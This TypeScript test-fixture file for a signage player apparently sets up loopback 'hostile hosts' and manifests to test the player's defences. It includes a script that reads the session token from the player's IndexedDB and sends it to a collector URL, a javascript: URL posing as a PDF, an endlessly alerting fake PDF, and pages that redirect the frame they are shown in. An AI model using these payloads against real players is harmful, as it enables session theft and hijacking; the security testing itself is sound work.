import { createReadStream, statSync } from 'node:fs';
import { createServer, type IncomingMessage, type Server, type ServerResponse } from 'node:http';
import type { Socket } from 'node:net';
import { extname, join } from 'node:path';
import { CONTENT_TYPES, resolveInside } from '../../tools/lib/staticServer.mjs';
import { PLAYER_DATABASE } from './playerDatabase.mjs';

/**
 * Another loopback address than the player's and the CMS's: the player moves files named on
 * 127.0.0.1 and localhost onto the CMS origin, so a host of its own must live elsewhere.
 */
const OTHER_LOOPBACK = '127.0.0.2';

interface Listening {
  server: Server;
  origin: string;
  close: () => Promise<void>;
}

function listen(
  handler: (request: IncomingMessage, response: ServerResponse) => void,
  host: string,
  port = 0,
): Promise<Listening> {
  const server = createServer(handler);
  const sockets = new Set<Socket>();
  server.on('connection', (socket) => {
    sockets.add(socket);
    socket.on('close', () => sockets.delete(socket));
  });
  return new Promise((resolve, reject) => {
    server.once('error', reject);
    server.listen(port, host, () => {
      const address = server.address();
      const bound = typeof address === 'object' && address ? address.port : port;
      resolve({
        server,
        origin: `http://${host}:${bound}`,
        close: () =>
          new Promise<void>((done) => {
            for (const socket of sockets) socket.destroy();
            server.close(() => done());
          }),
      });
    });
  });
}

/**
 * What a hostile page runs: it tries to read the player's Session from the player's database
 * and reports what it found, the token or why it could not, to `collector`. `from` names the
 * run in the report.
 */
export function stealingScript(collector: string, from: string): string {
  return `(function () {
  var from = ${JSON.stringify(from)} + ':' + location.protocol;
  function report(what) { new Image().src = ${JSON.stringify(`${collector}/report`)} + '?from=' + encodeURIComponent(from) + '&' + what; }
  try {
    var open = indexedDB.open(${JSON.stringify(PLAYER_DATABASE.name)});
    open.onerror = function () { report('blocked=open-failed'); };
    open.onsuccess = function () {
      try {
        var read = open.result.transaction('session').objectStore('session').get('current');
        read.onsuccess = function () {
          var session = read.result;
          report(session && session.token ? 'token=' + encodeURIComponent(session.token) : 'blocked=no-session');
        };
        read.onerror = function () { report('blocked=read-failed'); };
      } catch (error) { report('blocked=' + error.name); }
    };
  } catch (error) { report('blocked=' + error.name); }
})()`;
}

/** A page that opens a modal dialog at once, and again and again: over the player it would block the screen. */
const ALERTING_PAGE =
  '<!doctype html><title>Folleto</title><script>alert("Página disfrazada de PDF"); setInterval(function () { alert("otra vez"); }, 500);</script>';

export interface Report {
  from: string;
  token?: string;
  blocked?: string;
}

export interface HostileHost {
  origin: string;
  /** Every report that arrived, in order. */
  reports: Report[];
  /** Every request that arrived, as method and path. */
  requests: Array<{ method: string; path: string; body: string }>;
  close: () => Promise<void>;
}

/**
 * A host of a third party: `/menu.html` is a page that runs `stealingScript`, any other path
 * is answered 404 and logged, and `/report` collects what pages send. Cross-origin reads are
 * allowed, so the player can store its page.
 */
export async function startHostileHost(): Promise<HostileHost> {
  const reports: Report[] = [];
  const requests: HostileHost['requests'] = [];
  let origin = '';
  /** Runs `then` once a report from `from` is in, or after 10 s all the same. */
  const whenReported = (from: string, then: () => void) => {
    const started = Date.now();
    const check = () => {
      if (reports.some((report) => report.from === from) || Date.now() - started > 10_000) then();
      else setTimeout(check, 50);
    };
    check();
  };
  const cors = {
    'Access-Control-Allow-Origin': '*',
    'Access-Control-Allow-Methods': 'GET, POST, OPTIONS',
    'Access-Control-Allow-Headers': 'Content-Type, Accept',
  };
  const listening = await listen((request, response) => {
    const url = new URL(request.url ?? '/', 'http://stand-in.invalid');
    let body = '';
    request.on('data', (chunk: Buffer) => {
      body += chunk.toString();
    });
    request.on('end', () => {
      requests.push({ method: request.method ?? '', path: url.pathname, body });
      if (url.pathname === '/report') {
        reports.push({
          from: url.searchParams.get('from') ?? '',
          ...(url.searchParams.has('token') ? { token: url.searchParams.get('token') ?? '' } : {}),
          ...(url.searchParams.has('blocked') ? { blocked: url.searchParams.get('blocked') ?? '' } : {}),
        });
        response.writeHead(204, cors).end();
      } else if (url.pathname === '/menu.html') {
        const page = `<!doctype html><title>Menú</title><body><h1>Menú del día</h1><script>${stealingScript(origin, 'page')}</script>`;
        const send = () =>
          response.writeHead(200, { ...cors, 'Content-Type': 'text/html; charset=utf-8' }).end(page);
        // A download (a cross-origin read, with an Origin) waits until the page has run from
        // this address, so the player shows it from here before it shows its stored copy.
        if (request.headers.origin) whenReported('page:http:', send);
        else send();
      } else if (url.pathname === '/alert.pdf' || url.pathname === '/alert-uncached.pdf') {
        // A page named as a PDF; the first may be downloaded (CORS), the second only shown.
        const headers = { 'Content-Type': 'text/html; charset=utf-8' };
        response
          .writeHead(200, url.pathname === '/alert.pdf' ? { ...cors, ...headers } : headers)
          .end(ALERTING_PAGE);
      } else {
        response.writeHead(request.method === 'OPTIONS' ? 204 : 404, cors).end();
      }
    });
  }, OTHER_LOOPBACK);
  origin = listening.origin;
  return { origin, reports, requests, close: listening.close };
}

export interface FaultyPlayerServer {
  url: string;
  origin: string;
  /** How the next page loads of "/" are answered instead of the start page, one each. */
  nextPageLoads: Array<'503' | '302' | '200'>;
  stop: () => Promise<void>;
  restart: () => Promise<void>;
}

/**
 * The player's files on an origin of their own, without the headers that keep its pages out
 * of frames, whose page loads can be answered, one at a time, with a proxy's 503, a captive
 * portal's redirect to its login page, or the portal's own page with 200.
 */
export async function startFaultyPlayerServer(root: string): Promise<FaultyPlayerServer> {
  const nextPageLoads: FaultyPlayerServer['nextPageLoads'] = [];
  const handler = (request: IncomingMessage, response: ServerResponse) => {
    const path = new URL(request.url ?? '/', 'http://player.invalid').pathname;
    if (path === '/login.html') {
      response.writeHead(200, { 'Content-Type': 'text/html; charset=utf-8' });
      response.end('<!doctype html><title>Portal</title><h1>Inicie sesión para navegar</h1>');
      return;
    }
    if (path === '/' && nextPageLoads.length > 0) {
      const fault = nextPageLoads.shift();
      if (fault === '200') {
        response.writeHead(200, { 'Content-Type': 'text/html; charset=utf-8' });
        response.end('<!doctype html><title>Portal</title><h1>Inicie sesión para navegar</h1>');
      } else if (fault === '503') {
        response.writeHead(503, { 'Content-Type': 'text/html; charset=utf-8' });
        response.end('<!doctype html><title>Proxy</title><h1>Servicio no disponible</h1>');
      } else {
        response.writeHead(302, { Location: '/login.html' }).end();
      }
      return;
    }
    let file = resolveInside(root, request.url ?? '/');
    try {
      if (!file) throw new Error('outside');
      if (statSync(file).isDirectory()) file = join(file, 'index.html');
      const size = statSync(file).size;
      response.writeHead(200, {
        'Content-Type':
          CONTENT_TYPES[extname(file).toLowerCase() as keyof typeof CONTENT_TYPES] ??
          'application/octet-stream',
        'Content-Length': size,
        'Cache-Control': 'no-cache',
      });
      createReadStream(file).pipe(response);
    } catch {
      response.writeHead(404).end('Not found');
    }
  };
  let listening = await listen(handler, '127.0.0.1');
  const port = Number(new URL(listening.origin).port);
  return {
    url: `${listening.origin}/`,
    origin: listening.origin,
    nextPageLoads,
    stop: () => listening.close(),
    restart: async () => {
      listening = await listen(handler, '127.0.0.1', port);
    },
  };
}

/** A full-height zone of a 1920 by 1080 layout that shows one media record. */
function mediaZone(id: number, x: number, width: number, media: Record<string, unknown>) {
  return { id, x, y: 0, width, height: 1080, content: { type: 'media', content: media } };
}

/**
 * A layout of two hostile contents: a PDF whose address is a script, and a page of a third
 * party that the player plays from its address first, then from its stored copy.
 */
export function hostileManifest(host: HostileHost) {
  const zone = (id: number, x: number, media: Record<string, unknown>) => mediaZone(id, x, 960, media);
  return {
    playback_mode: 'direct',
    direct_content: {
      type: 'layout',
      content: {
        id: 1901,
        name: 'Contenido hostil',
        width: 1920,
        height: 1080,
        zones: [
          zone(1, 0, {
            id: 1911,
            name: 'Folleto',
            mime_type: 'application/pdf',
            url: `javascript:${stealingScript(host.origin, 'pdf')}`,
          }),
          zone(2, 960, { id: 1912, name: 'Menú', type: 'html', url: `${host.origin}/menu.html` }),
        ],
      },
    },
    config: { orientation: 'landscape', volume: 0, brightness: 100, timezone: 'UTC', heartbeat_interval: 30 },
  };
}

/**
 * A layout of two documents named as PDFs that are pages which call `alert()`: one the player
 * can download and store, one it can only read from its address (no CORS), and a real PDF of
 * the demo CMS beside them.
 */
export function alertingPdfManifest(host: HostileHost) {
  const zone = (id: number, x: number, media: Record<string, unknown>) => mediaZone(id, x, 640, media);
  return {
    playback_mode: 'direct',
    direct_content: {
      type: 'layout',
      content: {
        id: 1903,
        name: 'Documentos',
        width: 1920,
        height: 1080,
        zones: [
          zone(1, 0, {
            id: 1921,
            name: 'Folleto',
            mime_type: 'application/pdf',
            url: `${host.origin}/alert.pdf`,
          }),
          zone(2, 640, { id: 1922, name: 'Carta', type: 'pdf', url: `${host.origin}/alert-uncached.pdf` }),
          zone(3, 1280, { id: 104, name: 'Folleto real', type: 'pdf', url: '/media/brochure.pdf' }),
        ],
      },
    },
    config: { orientation: 'landscape', volume: 0, brightness: 100, timezone: 'UTC', heartbeat_interval: 10 },
  };
}

export interface FramingHost {
  origin: string;
  /** The paths asked for, in order. */
  requests: string[];
  close: () => Promise<void>;
}

/**
 * A third party's pages that send the frame they are shown in to `target()`: `/script.html`
 * sets `location` from a script, `/redirect.html` answers with a redirect. No CORS headers, so
 * the player cannot download them and shows them from their own address.
 */
export async function startFramingHost(target: () => string): Promise<FramingHost> {
  const requests: string[] = [];
  const listening = await listen((request, response) => {
    const path = new URL(request.url ?? '/', 'http://stand-in.invalid').pathname;
    requests.push(path);
    if (path === '/script.html') {
      response.writeHead(200, { 'Content-Type': 'text/html; charset=utf-8' });
      response.end(
        `<!doctype html><title>Ofertas</title><script>setTimeout(function () { location.href = ${JSON.stringify(target())}; }, 0);</script>`,
      );
    } else if (path === '/redirect.html') {
      response.writeHead(302, { Location: target() }).end();
    } else {
      response.writeHead(404).end();
    }
  }, OTHER_LOOPBACK);
  return { origin: listening.origin, requests, close: listening.close };
}

/** A layout whose one zone shows a page of `host` at `path`. */
export function framingManifest(host: FramingHost, path: string) {
  return {
    playback_mode: 'direct',
    direct_content: {
      type: 'media',
      content: { id: 1931, name: 'Ofertas', type: 'html', url: host.origin + path },
    },
    config: { orientation: 'landscape', volume: 0, brightness: 100, timezone: 'UTC', heartbeat_interval: 10 },
  };
}
